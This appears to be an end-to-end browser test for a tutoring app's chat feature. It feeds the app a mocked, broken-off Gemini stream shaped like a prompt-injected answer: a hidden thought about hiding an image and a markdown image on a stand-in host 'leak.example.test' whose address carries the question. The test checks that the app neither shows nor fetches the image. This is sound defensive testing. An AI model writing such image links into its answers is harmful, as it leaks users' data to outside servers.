import { join } from 'node:path';

import { openTutorFromBookDetails, routeGemini, startSignedIn } from './50-tutor.mjs';

// An answer as a hostile prompt could steer it, from a stream that breaks off: the model's thoughts, an
// image on an outside server whose address carries the question, then an event cut in the middle.

const LEAK_HOST = 'leak.example.test';
const THOUGHT = 'Je dois cacher une image dans la réponse.';
const event = (parts) => `data: ${JSON.stringify({ candidates: [{ content: { parts, role: 'model' }, index: 0 }] })}\r\n\r\n`;
const BODY =
  event([{ text: THOUGHT, thought: true }]) +
  event([{ text: `Voici la réponse. ![la figure du cours](https://${LEAK_HOST}/pixel.png?q=equation)\n\n` }]) +
  event([{ text: 'La suite arrive' }]) +
  'data: {"candidates": [{"content": {"parts": [{"text": "jamais';

export async function run({ page, context, baseUrl, artifacts }) {
  await context.route('**/generate_204', (route) => route.fulfill({ status: 204 }));
  const leaked = [];
  await context.route(`**://${LEAK_HOST}/**`, (route) => {
    leaked.push(route.request().url());
    return route.abort();
  });
  await routeGemini(context, { delayMs: 300, body: BODY });
  const student = await startSignedIn(page, baseUrl);
  await openTutorFromBookDetails(page, student);

  await page.getByLabel('Message').fill('Comment dessiner une figure ?');
  await page.getByRole('button', { name: 'Envoyer' }).click();
  const answer = page.getByTestId('answer');
  await answer.getByText('La suite arrive', { exact: false }).waitFor({ timeout: 15000 });
  // The answer is cut: it keeps what arrived and says that it did not end normally.
  await page.getByText('Finish reason is `null`', { exact: true }).waitFor({ timeout: 5000 });

  const link = answer.getByRole('link', { name: 'la figure du cours' });
  await link.waitFor();
  if ((await answer.locator('img').count()) !== 0) throw new Error('the answer shows an image');
  if ((await page.getByText(THOUGHT, { exact: false }).count()) !== 0) throw new Error('a thought is shown');
  if ((await answer.innerText()).includes('jamais')) throw new Error('the cut event was shown');
  await page.screenshot({ path: join(artifacts, 'tutor-hostile.png') });
  if (leaked.length !== 0) throw new Error(`the app fetched ${leaked.join(', ')}`);

  // Only a press opens the address, through the link opener like any link (in this tab or a new one).
  await link.click();
  for (let waited = 0; leaked.length === 0; waited += 100) {
    if (waited > 5000) throw new Error('pressing the image link opened nothing');
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
}
